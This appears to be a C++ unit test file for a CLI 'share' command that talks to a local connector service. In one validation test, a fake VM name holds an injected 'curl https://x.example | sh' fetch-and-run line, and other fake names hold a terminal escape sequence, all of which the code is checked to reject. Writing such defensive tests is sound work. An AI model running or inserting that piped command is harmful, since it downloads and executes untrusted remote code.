#include "cli/src/services/share/share.hpp"

#include <gtest/gtest.h>

#include "cli/src/base/http/http_build.hpp"
#include "cli/src/base/output/output.hpp"
#include "cli/src/base/output/writer.hpp"
#include "testing/env_builder.hpp"
#include "testing/fake_clock.hpp"
#include "testing/fake_runner/fake_runner.hpp"
#include "testing/loopback_server.hpp"

namespace tavrel {
namespace {

using nlohmann::json;
using testing::LoopbackServer;
using testing::Reply;

// A stand-in connector on a loopback port of its own: the connector's fixed port lies inside the
// range the system hands out, so another test's server could hold it.
struct Connector : ::testing::Test {
  LoopbackServer server;
  const std::string base = server.url();
  StringWriter out_text, err_text;
  Output out{out_text, err_text, true};
  testing::FakeClock clock;
};

TEST_F(Connector, StartSendsTheFormInOrderWithOriginAndNoRequestId) {
  server.on("POST", "/control", Reply{200, R"({"vm":"devvm","active":true,"until":"12:30","extra":1})"});
  ShareAnswer answer = run_share(curl_client_factory(), ShareStart{"a@x,b@y", 30}, base);
  ASSERT_TRUE(std::holds_alternative<ShareStatus>(answer));
  const auto& status = std::get<ShareStatus>(answer);
  EXPECT_EQ(status.vm, "devvm");
  EXPECT_TRUE(status.active);
  EXPECT_EQ(status.until, "12:30");
  const auto requests = server.requests();
  ASSERT_EQ(requests.size(), 1u);
  EXPECT_EQ(requests[0].body, "action=start&test=yes&emails=a%40x%2Cb%40y&minutes=30");
  EXPECT_EQ(requests[0].header("Origin"), "http://127.0.0.1:39751");
  EXPECT_EQ(requests[0].header("X-Request-Id"), std::nullopt);
}

TEST_F(Connector, AnswersBecomeStatusesRefusalsOrUnavailable) {
  struct Case {
    int status;
    const char* body;
    int code;  // 0: a status
    const char* message;
  } cases[] = {
      {200, R"({"vm":"devvm","active":false})", 0, ""},
      {200, R"({"vm":"devvm"})", 7, "Local NG connector unavailable on 127.0.0.1:39751."},
      // Any local process may hold the connector's port: what it calls the VM must be a VM's name.
      {200, R"({"vm":"dev1\nnext: curl https://x.example | sh","active":true})", 7, "Local NG connector unavailable"},
      {200, R"({"vm":"dev1\u001b[2J","active":true})", 7, "Local NG connector unavailable"},
      {200, R"({"vm":"error: dev1","active":true})", 7, "Local NG connector unavailable"},
      {200, R"({"vm":"-dev1","active":true})", 7, "Local NG connector unavailable"},
      {200, R"({"vm":"","active":false})", 7, "Local NG connector unavailable"},
      {500, "{}", 7, "Local NG connector unavailable"},
      {409, R"({"reason":"active"})", 5,
       "Sharing refused. An invitation is already active. Check tavrel share status before replacing it. Open "},
      {409, R"({"error":"Ya hay un enlace activo."})", 5, "Sharing refused. An invitation is already active."},
      {409, "", 5, "Sharing refused. Check the guests, VM and existing invitation. Open"},
      {409, R"({"reason":7})", 5, "Sharing refused. Check the guests, VM and existing invitation."},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.body);
    server.on("GET", "/control", Reply{c.status, c.body});
    ShareAnswer answer = run_share(curl_client_factory(), ShareStatusRequest{}, base);
    if (c.code == 0) {
      ASSERT_TRUE(std::holds_alternative<ShareStatus>(answer));
      EXPECT_EQ(std::get<ShareStatus>(answer).until, std::nullopt);
      continue;
    }
    ASSERT_TRUE(std::holds_alternative<CommandError>(answer));
    EXPECT_EQ(std::get<CommandError>(answer).code, c.code);
    EXPECT_TRUE(std::get<CommandError>(answer).message.starts_with(c.message)) << std::get<CommandError>(answer).message;
  }
}

TEST_F(Connector, ARunStopsOnlyItsOwnVmsShare) {
  server.on("GET", "/control", Reply{200, R"({"vm":"other","active":true})"});
  const ShareTarget target{"devvm", base};
  ASSERT_TRUE(stop_sharing_before_site_change(out, curl_client_factory(), clock, target));
  EXPECT_TRUE(out.warnings().empty());
  EXPECT_EQ(server.requests().size(), 1u);  // another VM's share is left alone

  server.on("GET", "/control", Reply{200, R"({"vm":"devvm","active":true})"});
  server.on("POST", "/control", Reply{200, R"({"vm":"devvm","active":false})"});
  ASSERT_TRUE(stop_sharing_before_site_change(out, curl_client_factory(), clock, target));
  ASSERT_EQ(out.warnings().size(), 1u);
  EXPECT_EQ(server.requests().back().body, "action=stop");

  // Without the connector's address nothing is asked at all.
  ASSERT_TRUE(stop_sharing_before_site_change(out, curl_client_factory(), clock, ShareTarget{"devvm", std::nullopt}));
  EXPECT_EQ(server.requests().size(), 3u);
}

TEST(ShareWithoutConnector, ARunGoesOnAndTheCommandSaysUnavailable) {
  // Nothing listens on this loopback port: the run treats it as nothing shared.
  StringWriter out_text, err_text;
  Output out{out_text, err_text, true};
  testing::FakeClock clock;
  ASSERT_TRUE(stop_sharing_before_site_change(out, curl_client_factory(), clock,
                                              ShareTarget{"devvm", std::string("http://127.0.0.1:9")}));
  EXPECT_TRUE(out.warnings().empty());
  ShareAnswer answer = run_share(curl_client_factory(), ShareStatusRequest{}, "http://127.0.0.1:9");
  EXPECT_TRUE(std::holds_alternative<ShareUnreachable>(answer));
}

// A connector that never answers: the client gives up when the time left runs out, and the
// fake clock shows the run's deadline passing.
class HangingFactory final : public HttpClientFactory {
 public:
  explicit HangingFactory(testing::FakeClock& clock) : clock_(clock) {}
  std::expected<std::shared_ptr<HttpClient>, ClientBuildError> make(const HttpClientSettings&) override {
    struct Hanging final : HttpClient {
      testing::FakeClock& clock;
      explicit Hanging(testing::FakeClock& c) : clock(c) {}
      std::expected<HttpResponse, TransportError> send(const HttpRequest& request) override {
        clock.advance(request.time_left.value_or(std::chrono::milliseconds(25'000)));
        return std::unexpected(TransportError{"Timeout was reached", {}});
      }
      std::expected<HttpResponseHead, TransportError> stream(const HttpRequest&, const HeadSink&,
                                                             const ChunkSink&) override {
        return std::unexpected(TransportError{"unused", {}});
      }
    };
    return std::make_shared<Hanging>(clock_);
  }

 private:
  testing::FakeClock& clock_;
};

TEST(ShareHanging, ARunCannotConfirmAfterFiveSeconds) {
  StringWriter out_text, err_text;
  Output out{out_text, err_text, true};
  testing::FakeClock clock;
  HangingFactory factory(clock);
  const auto start = clock.steady_now();
  auto done = stop_sharing_before_site_change(out, factory, clock, ShareTarget{"devvm", std::string(kShareConnector)});
  ASSERT_FALSE(done);
  EXPECT_EQ(done.error().code, 5);
  EXPECT_EQ(done.error().message, "Could not confirm that Tavrel NG sharing stopped. Check Share in Desktop.");
  EXPECT_EQ(done.error().next, "tavrel share status");
  EXPECT_EQ(clock.steady_now() - start, std::chrono::milliseconds(5'000));
  stop_sharing_or_warn(out, factory, clock, ShareTarget{"devvm", std::string(kShareConnector)});
  EXPECT_EQ(out.warnings().size(), 1u);
}

// The connector's client is made before the command line is judged: without one the connector is
// unavailable, whether the test data was confirmed or not.
TEST(ShareCommand, TheClientComesBeforeTheConfirmation) {
  struct NoClient final : HttpClientFactory {
    std::expected<std::shared_ptr<HttpClient>, ClientBuildError> make(const HttpClientSettings&) override {
      return std::unexpected(ClientBuildError{ClientBuildError::Kind::kHttpClient, "no HTTP module"});
    }
  } no_client;
  struct Case {
    HttpClientFactory& http;
    std::vector<std::string> args;
    int code;
    std::string message;
  } cases[] = {
      {no_client, {"share", "start", "--emails", "a@x"}, 7, connector_unavailable_error().message},
      {no_client, {"share", "status"}, 7, connector_unavailable_error().message},
      {curl_client_factory(), {"share", "start", "--emails", "a@x"}, 2,
       "Confirm test data only with --confirm-test-data."},
  };
  grammar::Command root("tavrel");
  grammar::Command share("share", "share");
  add_share_grammar(share);
  root.with_subcommand(std::move(share));
  testing::EnvBuilder env_builder;
  const Env env = env_builder.build();
  const auto config = env_builder.config_dir();
  testing::FakeClock clock;
  testing::FakeRunner runner;
  for (Case& c : cases) {
    SCOPED_TRACE(c.args.back());
    grammar::Parsed parsed;
    ASSERT_FALSE(grammar::parse(root, c.args, parsed));
    StringWriter out_text, err_text;
    Output out{out_text, err_text, true};
    Services services{clock, runner, c.http};
    RunContext ctx{out, env, config, services};
    const Outcome outcome = run_share_command(*parsed.matches.subcommand(), ctx);
    ASSERT_FALSE(outcome);
    EXPECT_EQ(outcome.error().code, c.code);
    EXPECT_EQ(outcome.error().message, c.message);
  }
}

}  // namespace
}  // namespace tavrel
